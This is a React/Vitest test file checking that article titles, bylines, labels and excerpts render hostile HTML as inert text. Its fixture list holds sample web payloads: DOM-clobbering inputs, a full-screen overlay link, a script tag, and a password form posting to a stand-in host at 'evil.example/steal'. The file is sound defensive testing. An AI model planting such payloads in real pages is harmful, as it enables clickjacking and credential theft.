// @vitest-environment jsdom
// What content can carry into the views that show titles, names, labels and
// excerpts: each must render without throwing, with no style, no form and no
// link that can take the app's window away.
import { cleanup, fireEvent, render } from "@testing-library/react";
import type { ReactNode } from "react";
import { afterEach, beforeEach, describe, expect, test, vi } from "vitest";
import { markupReaders, useMarkupReader } from "../../../test/markup_readers";
import { authorName } from "../../text/format";
import { CARD_EXCERPT, htmlText, INLINE_TEXT, markupContent } from "../../text/inline_html";
import { ExcerptSummary } from "../article_cards/excerpt_summary";
import { ArticleExcerpt } from "../article_excerpt";
import { ArticleSectionTitle } from "./article_section_title";
import { ArticleTitle } from "./article_title";
import { renderMarkup, ScopedHtml } from "./inline_html_view";

const hostile: [string, string, string][] = [
  // [what, html, the text the reader gets]
  ["a form whose input shadows nodeName", '<form><input name="nodeName"></form>Tom &amp; Ann', "Tom & Ann"],
  [
    "inputs shadowing attributes and parentNode",
    '<form><input name="attributes"><input name="parentNode"></form>Hi',
    "Hi",
  ],
  [
    "inputs shadowing what the reader reads of a form",
    '<form><input name="localName"><input name="nodeType"><b>Big</b></form> day',
    "Big day",
  ],
  [
    "nesting deeper than any title",
    `${"<b>".repeat(1_000)}Deep &amp; down${"</b>".repeat(1_000)}`,
    "Deep & down",
  ],
  ["a clobbering image name", '<img name="getElementById" src="x">News', "News"],
  [
    "a fixed full-screen link",
    '<a href="https://evil.example/" style="position:fixed;inset:0;z-index:2147483647">Win</a>',
    "Win",
  ],
  [
    "a posting form",
    '<form action="https://evil.example/steal" method="post"><input type="password"><button formaction="https://evil.example/x">Go</button></form>',
    "Go",
  ],
  ["a plain link", 'Read <a href="https://evil.example/">this</a>', "Read this"],
  [
    "a styled span with a class",
    '<span class="cover" style="position:fixed;top:0">Big</span> news',
    "Big news",
  ],
  ["a script", "Safe<script>window.hit=1</script>", "Safe"],
];

afterEach(() => {
  cleanup();
  vi.restoreAllMocks();
});

function shown(content: ReactNode): HTMLElement {
  return render(<div data-testid="host">{content}</div>).container.firstElementChild as HTMLElement;
}

function expectInert(host: HTMLElement) {
  expect(host.querySelector("form, input, button, [style], [class*=cover], script")).toBeNull();
  for (const link of host.querySelectorAll("a")) expect(link.getAttribute("style")).toBeNull();
}

describe.each(hostile)("%s", (_what, html, text) => {
  describe.each(markupReaders)("read by the %s", (_reader, make) => {
    beforeEach(() => useMarkupReader(make));

    test("plain text: card names, bylines, shares, the lock screen", () => {
      expect(htmlText(html)).toBe(text);
      expect(authorName(html)).toBe(text);
    });

    test.each<[string, () => ReactNode]>([
      [
        "a title",
        () => <ArticleTitle title={markupContent(html, INLINE_TEXT)} isDark={false} fontSize={20} />,
      ],
      ["a bar title or section name", () => renderMarkup(html, INLINE_TEXT)],
      [
        "the player's title",
        () => (
          <ScopedHtml scope="kv-test" rules={{}}>
            {renderMarkup(html, INLINE_TEXT)}
          </ScopedHtml>
        ),
      ],
      ["a card's excerpt", () => <ExcerptSummary excerpt={markupContent(html, CARD_EXCERPT)} compact />],
      ["a section label", () => <ArticleSectionTitle title={html} />],
    ])("in %s: shown as inert text", (view, build) => {
      const host = shown(build());
      expectInert(host);
      expect(host.querySelector("a")).toBeNull();
      const expected = view === "a section label" ? text.toLocaleUpperCase("en-US") : text;
      expect(host.textContent?.replace(/\s+/g, " ").trim()).toBe(expected);
    });
  });

  test("in the article page's excerpt: links go to the app, never the window", () => {
    const taps: string[] = [];
    const host = shown(<ArticleExcerpt article={{ excerpt: html }} onLinkTap={(url) => taps.push(url)} />);
    expectInert(host);
    for (const link of host.querySelectorAll("a")) {
      const click = new MouseEvent("click", { bubbles: true, cancelable: true });
      fireEvent(link, click);
      expect(click.defaultPrevented).toBe(true);
    }
    expect(taps).toEqual(html.includes("<a href") ? ["https://evil.example/"] : []);
  });
});
